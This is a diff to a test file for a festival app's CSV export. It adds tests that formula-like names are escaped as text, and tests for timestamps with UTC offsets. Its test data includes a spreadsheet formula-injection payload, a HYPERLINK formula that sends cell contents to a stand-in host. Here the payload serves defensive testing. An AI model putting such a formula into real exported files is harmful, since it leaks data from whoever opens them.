@@ -1,8 +1,8 @@
-import { describe, expect, it } from 'vitest';
+import { afterEach, describe, expect, it } from 'vitest';
 import { ConsoleClient } from '../test/console-client';
 import { festival, festivalFile, type Identity, makeApp } from '../test/helpers';
 import { addOrganiser } from './accounts';
-import { csvField, csvLine } from './csv';
+import { csvField, csvLine, localTimestamp } from './csv';
 
 describe('CSV fields', () => {
   it.each([
@@ -18,8 +18,52 @@ describe('CSV fields', () => {
     expect(csvField(value)).toBe(written);
   });
 
+  it.each([
+    [
+      'a formula',
+      '=HYPERLINK("http://x.example/?"&A1,"Open")',
+      `"'=HYPERLINK(""http://x.example/?""&A1,""Open"")"`,
+    ],
+    ['a sum', '=1+2', "'=1+2"],
+    ['a leading plus', '+31 Brewing', "'+31 Brewing"],
+    ['a leading minus', '-2+3', "'-2+3"],
+    ['a leading at', '@SUM(A1:A9)', "'@SUM(A1:A9)"],
+    ['a leading tab', '\t=1+2', "'\t=1+2"],
+    ['a leading carriage return', '\r=1+2', `"'\r=1+2"`],
+    ['an equals sign inside', 'Ale = Beer', 'Ale = Beer'],
+    ['a hyphen inside', 'Double-Dry IPA', 'Double-Dry IPA'],
+  ])('keeps a name with %s as text', (_case, value, written) => {
+    expect(csvField(value)).toBe(written);
+  });
+
   it('ends each line with CRLF', () => {
     expect(csvLine(['a', 'b,c', 3])).toBe('a,"b,c",3\r\n');
+  });
+});
+
+describe('times', () => {
+  const zone = process.env.TZ;
+  afterEach(() => {
+    if (zone === undefined) delete process.env.TZ;
+    else process.env.TZ = zone;
+  });
+
+  it.each([
+    ['UTC', '2025-06-14T13:05:09.120+00:00'],
+    ['Europe/Berlin', '2025-06-14T15:05:09.120+02:00'],
+    ['America/New_York', '2025-06-14T09:05:09.120-04:00'],
+    ['America/St_Johns', '2025-06-14T10:35:09.120-02:30'],
+    ['Asia/Kathmandu', '2025-06-14T18:50:09.120+05:45'],
+  ])('are written in the server zone %s with their UTC offset', (tz, written) => {
+    process.env.TZ = tz;
+    const instant = Date.UTC(2025, 5, 14, 13, 5, 9, 120);
+    expect(localTimestamp(instant)).toBe(written);
+    expect(Date.parse(written)).toBe(instant);
+  });
+
+  it('follow the zone across a change of offset', () => {
+    process.env.TZ = 'Europe/Berlin';
+    expect(localTimestamp(Date.UTC(2025, 0, 14, 13, 0, 0))).toBe('2025-01-14T14:00:00.000+01:00');
   });
 });
 
@@ -57,7 +101,9 @@ it('exports every rating, names with quotes, commas and line breaks intact', asy
   const beers = file.beer as { name: string; producer_name: string }[];
   beers[0]!.name = 'The "Big", Bold\nOne';
   beers[0]!.producer_name = 'Smith, Jones & Co';
+  (file.food as { name: string }[])[0]!.name = '=HYPERLINK("http://x.example","Pretzel")';
   const t = await makeApp({ festival: festival(file) });
+  const started = Date.now();
   try {
     const users = [await t.register('d1'), await t.register('d2')];
     await t.call('submit-rating', { item_id: '1', item_type: '1', rating: '5' }, users[0]);
@@ -84,7 +130,14 @@ it('exports every rating, names with quotes, commas and line breaks intact', asy
       'Smith, Jones & Co',
       '5',
     ]);
-    expect(body).toContainEqual([users[0]!.user_id, 'food', '101', 'Pretzel', 'Cart', '2']);
+    expect(body).toContainEqual([
+      users[0]!.user_id,
+      'food',
+      '101',
+      `'=HYPERLINK("http://x.example","Pretzel")`,
+      'Cart',
+      '2',
+    ]);
     expect(body).toContainEqual([
       users[1]!.user_id,
       'beer',
@@ -93,7 +146,11 @@ it('exports every rating, names with quotes, commas and line breaks intact', asy
       'Smith, Jones & Co',
       '3',
     ]);
-    for (const r of rows.slice(1)) expect(Number.isNaN(Date.parse(r[0]!))).toBe(false);
+    for (const [ratedAt] of rows.slice(1)) {
+      expect(ratedAt).toMatch(/^\d{4}-\d\d-\d\dT\d\d:\d\d:\d\d\.\d{3}[+-]\d\d:\d\d$/);
+      expect(Date.parse(ratedAt!)).toBeGreaterThanOrEqual(started - 1000);
+      expect(Date.parse(ratedAt!)).toBeLessThanOrEqual(Date.now() + 1000);
+    }
   } finally {
     await t.close();
   }
